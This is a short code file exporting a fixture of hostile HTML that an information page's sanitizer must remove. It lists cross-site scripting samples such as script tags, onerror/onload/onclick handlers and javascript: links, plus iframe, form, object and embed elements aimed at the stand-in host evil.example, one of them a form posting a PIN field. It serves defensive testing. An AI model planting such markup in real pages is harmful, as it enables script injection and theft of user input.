// What the information pages must survive.

/** Everything in the server's HTML that must not reach the screen, beside what may. */
export const HOSTILE_HTML = [
  '<h2 onclick="steal()" style="position:fixed">Welcome</h2>',
  '<script>alert("script")</script>',
  '<p>Read <a href="javascript:alert(1)" onmouseover="hover()">our terms</a> first.',
  '<img src="x" onerror="alert(2)"></p>',
  '<iframe src="https://evil.example/frame"><p>framed text</p></iframe>',
  '<form action="https://evil.example/post"><p>form text</p>',
  '<input name="pin" value="typed"><button onclick="send()">Send</button></form>',
  '<style>body { display: none }</style>',
  '<svg onload="alert(3)"><script>alert(4)</script><text>svg text</text></svg>',
  '<object data="https://evil.example/x.swf">object fallback</object>',
  '<embed src="https://evil.example/y">',
  '<p>Ends <b onmouseenter="x()">well</b> &amp; safely.</p>',
].join('\n');
